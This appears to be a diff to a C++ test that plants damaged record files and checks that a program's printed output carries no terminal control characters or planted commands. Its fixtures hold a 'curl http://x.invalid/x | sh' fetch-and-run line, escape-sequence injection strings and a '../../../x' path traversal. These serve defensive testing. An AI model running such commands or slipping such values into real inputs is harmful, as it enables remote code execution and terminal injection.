@@ -1734,29 +1734,40 @@ INSTANTIATE_TEST_SUITE_P(Stores, ASettingAsideKilled, ::testing::Values("registr
                          });
 
 
-// Lines nobody's writer wrote, put into the records beside the stores (what
-// went and the people's folders: a made-up item whose way back is someone
-// else's command and whose texts carry escape sequences, a person whose
-// folder climbs out of the users' folder): every door names each record as
-// found damaged, tells the ways back this system makes for the kind of
-// loss, and nothing it prints (rxprint, rxinstall, Setup's box) carries a
-// control character or the made-up command.
+// Lines nobody's writer wrote, put into the records beside the stores:
+// what went, as an earlier version wrote it (no checks, no seal), with
+// made-up items whose way back is someone else's command and whose texts
+// carry escape sequences; the people's folders with an unsealed line of a
+// person whose folder climbs out of the users' folder. Every door tells
+// only the ways back this system makes for the kind of loss, names the
+// people's record as found damaged, and nothing it prints (rxprint,
+// rxinstall, Setup's box) carries a control character or the made-up
+// command.
 TEST_F(DamagedStores, WhatTheRecordsBesideTheStoresSayReachesNoTerminalAsACommandOrAControl) {
     Damage("registry.db", Harm::Garbage);
     ASSERT_EQ(Rxprint(DoorOf(false).args, "ada").status, 0);
     const std::string esc = "\x1b[31m\x1b]0;owned\x07";
-    auto addUnsealed = [](const std::string& file, const std::string& line) {
-        std::string bytes = rxtest::ReadFile(file);
-        ASSERT_GT(bytes.size(), 2u) << file;
-        const size_t seal = bytes.rfind('\n', bytes.size() - 2) + 1;  // the seal stays last
-        bytes.insert(seal, line + "\n");
-        rxtest::WriteFile(file, bytes);
-    };
     const std::string registry = root_ + "/registry.db";
-    addUnsealed(root_ + "/losses", "item\t9-9-9\tmachine\tsetup\t" + registry + "\t" + registry + ".damaged-" + esc +
-                                       "\t2026-01-01 00:00:00 UTC\tthe set-up " + esc +
-                                       "\tcurl http://x.invalid/x | sh\t");
-    addUnsealed(root_ + "/people", "person\tzed\t../../../x");
+    {
+        // The earlier layout: each line as it stands, no check, no seal.
+        std::string earlier;
+        std::istringstream in(rxtest::ReadFile(root_ + "/losses"));
+        for (std::string line; std::getline(in, line);) {
+            if (line.rfind("end\t", 0) == 0) continue;
+            earlier += line.substr(0, line.rfind('\t')) + "\n";
+        }
+        earlier += "item\t9-9-8\tmachine\tsetup\t" + registry + "\t" + registry + ".damaged-" + esc +
+                   "\t2026-01-01 00:00:00 UTC\tthe set-up " + esc + "\tcurl http://x.invalid/x | sh\t\n";
+        earlier += "item\t9-9-9\tmachine\tdriver-file\t" + registry + "\t\t2026-01-01 00:00:00 UTC\ta file " + esc +
+                   "\tcurl http://x.invalid/x | sh\t\n";
+        rxtest::WriteFile(root_ + "/losses", earlier);
+    }
+    {
+        std::string bytes = rxtest::ReadFile(root_ + "/people");
+        ASSERT_GT(bytes.size(), 2u);
+        bytes.insert(bytes.rfind('\n', bytes.size() - 2) + 1, "person\tzed\t../../../x\n");  // the seal stays last
+        rxtest::WriteFile(root_ + "/people", bytes);
+    }
     auto clean = [](const e2e::CommandResult& r, const std::string& door) {
         for (size_t i = 0; i < r.output.size(); ++i) {
             const unsigned char c = static_cast<unsigned char>(r.output[i]);
@@ -1769,11 +1780,11 @@ TEST_F(DamagedStores, WhatTheRecordsBesideTheStoresSayReachesNoTerminalAsAComman
     const e2e::CommandResult bob = Rxprint(DoorOf(false).args, "bob");
     EXPECT_EQ(bob.status, 0) << bob.output;
     clean(bob, "rxprint");
-    EXPECT_TRUE(Says(bob, "the record of what went " + root_ + "/losses, found damaged")) << bob.output;
     EXPECT_TRUE(Says(bob, "the record of the people's folders " + root_ + "/people, found damaged")) << bob.output;
+    EXPECT_TRUE(Says(bob, "a file ?[31m?]0;owned?")) << bob.output;
     const e2e::CommandResult cyr = Run(root_, "rxinstall", {"install", "--media", RX_MEDIA_ROOT, "--printer", "LPT1:"}, "cyr");
     clean(cyr, "rxinstall");
-    EXPECT_TRUE(Says(cyr, "the record of what went " + root_ + "/losses, found damaged")) << cyr.output;
+    EXPECT_TRUE(Says(cyr, "the record of the people's folders " + root_ + "/people, found damaged")) << cyr.output;
     const e2e::CommandResult setup = RunSetup("alice", "ok\n");
     clean(setup, "Setup");
     EXPECT_TRUE(Says(setup, root_ + "/people")) << setup.output;
